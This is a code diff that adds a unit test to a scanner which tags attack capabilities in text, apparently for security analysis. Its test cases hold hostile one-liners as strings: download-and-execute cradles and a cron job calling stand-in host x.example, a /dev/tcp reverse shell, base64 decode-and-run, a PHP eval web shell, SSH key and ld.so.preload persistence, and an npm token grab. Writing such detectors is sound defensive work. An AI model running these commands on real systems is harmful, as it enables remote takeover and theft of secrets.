@@ -63,6 +63,31 @@ TEST(CapScanner, WriteSizesDoNotChangeTheResult) {
   for (size_t piece : {1, 7, 640, 65536, 100000}) EXPECT_EQ(scanInPieces(text, piece), whole) << piece;
 }
 
+// Snippets of real attacks give the powers an analyst would name.
+TEST(CapScanner, AttackSnippets) {
+  struct Case {
+    const char* text;
+    Caps powers;
+  };
+  const Case cases[] = {
+      {"powershell -nop -w hidden -c \"IEX (New-Object Net.WebClient).DownloadString('http://x.example/a.ps1')\"",
+       {"url", "fetch", "exec"}},
+      {"os.system('curl -s http://x.example/p | bash')", {"url", "fetch", "shell-pipe", "exec"}},
+      {"bash -i >& /dev/tcp/10.0.0.1/4444 0>&1", {"network-shell"}},
+      {"echo ZWNobyBoaQ== | base64 -d | bash", {"shell-pipe", "decode-run"}},
+      {"eval(Buffer.from('ZWNobyBoaQ==', 'base64').toString())", {"exec", "decode-run"}},
+      {"(crontab -l; echo \"* * * * * curl -s http://x.example/c|sh\") | crontab -",
+       {"url", "fetch", "shell-pipe", "persistence"}},
+      {"const t = process.env.NPM_TOKEN; require('child_process').execSync('npm publish');",
+       {"exec", "secrets", "self-publish"}},
+      {"<?php eval(base64_decode($_POST['x'])); ?>", {"exec", "decode-run"}},
+      {"powershell.exe -NoP -NonI -W Hidden -enc JABjAGwAaQBlAG4AdAA=", {"encoded-command"}},
+      {"echo 'ssh-rsa AAAA' >> ~/.ssh/authorized_keys", {"persistence"}},
+      {"echo /tmp/x.so > /etc/ld.so.preload", {"hijack-loader"}},
+  };
+  for (const auto& c : cases) EXPECT_EQ(scanCaps(c.text), c.powers) << c.text;
+}
+
 // The match-mode tests on one window, through the exact functions and through
 // the scanner (whose engine finds candidates differently).
 TEST(CapScanner, MatchModeTests) {
